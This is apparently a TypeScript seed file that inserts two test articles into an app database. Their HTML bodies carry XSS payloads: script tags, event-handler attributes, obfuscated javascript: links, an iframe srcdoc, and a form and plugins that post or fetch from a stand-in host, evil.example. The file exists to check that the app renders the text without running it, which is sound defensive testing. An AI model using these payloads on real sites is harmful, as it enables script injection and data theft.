/**
 * Articles whose bodies carry what a hostile or careless editor could paste: scripts,
 * event handlers, javascript: addresses, forms, plugins, frames, page-wide styles and
 * redirects. The app must show their text and pictures and run none of it. Every
 * outside address points at evil.example, so a browser test can watch for any request there.
 */
import type { Db } from '../db'
import { formatDateTime } from '../time'

export const EVIL_HOST = 'evil.example'

const PICTURE = '/files/seed/article-1.svg'

export const UNSAFE_ARTICLES: Array<{ id: string; title: string; content: string }> = [
  {
    id: 'INFXSS0001',
    title: '安全测试：含脚本与事件的资讯',
    content: [
      '<p class="rich_media_content">正文第一段：脚本不应执行。</p>',
      '<script>window.__xss = (window.__xss || 0) + 1; alert("script")</script>',
      `<img src="x" onerror="window.__xss = 1; alert('onerror'); fetch('http://${EVIL_HOST}/onerror')">`,
      `<img src="${PICTURE}" onload="alert('onload')" style="width: 600px;">`,
      '<div onclick="alert(\'click\')" onmouseover="alert(\'hover\')">点我不会弹窗</div>',
      '<svg><script>alert("svg")</script></svg><svg onload="alert(\'svg-onload\')"></svg>',
      '<details open ontoggle="alert(\'toggle\')"><summary>展开</summary>内容</details>',
      '<p>正文最后一段。</p>',
    ].join(''),
  },
  {
    id: 'INFXSS0002',
    title: '安全测试：含外链、表单与插件的资讯',
    content: [
      '<p>正文：链接、表单、插件和外部框架都不应生效。</p>',
      '<a href="javascript:alert(\'href\')" id="xss-link">javascript链接</a>',
      `<a href="  JaVaScRiPt:alert('mixed')">大小写混写的链接</a>`,
      `<iframe src="http://${EVIL_HOST}/frame"></iframe>`,
      '<iframe srcdoc="<script>parent.alert(\'srcdoc\')</script>"></iframe>',
      `<form action="http://${EVIL_HOST}/steal" method="post"><input name="mobile" value="13800138000"><button type="submit">提交</button></form>`,
      `<object data="http://${EVIL_HOST}/plugin.swf"></object>`,
      `<embed src="http://${EVIL_HOST}/plugin.swf">`,
      `<img src="javascript:alert('img-src')">`,
      `<meta http-equiv="refresh" content="0;url=http://${EVIL_HOST}/refresh">`,
      `<link rel="stylesheet" href="http://${EVIL_HOST}/style.css">`,
      `<base href="http://${EVIL_HOST}/">`,
      '<style>body { display: none !important; }</style>',
      `<img src="${PICTURE}" alt="正常图片">`,
      '<p>正文最后一段。</p>',
    ].join(''),
  },
]

export function seedUnsafeArticles(db: Db, nowMs: number): void {
  const insert = db.prepare(
    'INSERT INTO articles (id, title, digest, content, status, top, publish_time, record_json) VALUES (?, ?, ?, ?, ?, ?, ?, ?)',
  )
  UNSAFE_ARTICLES.forEach((a, i) => {
    // Older than every ordinary article, so they sit at the end of the list.
    const publishTime = formatDateTime(nowMs - (200 + i) * 24 * 3600 * 1000)
    const digest = '用于检查正文中的脚本与外链不会生效'
    const record = { id: a.id, title: a.title, cover: '', digest, description: '', publishTime, source: 1, sourceExtraInfo: '安全测试', content: a.content, tags: ['安全测试'], status: 1, top: 0 }
    insert.run(a.id, a.title, digest, a.content, 1, 0, publishTime, JSON.stringify(record))
  })
}
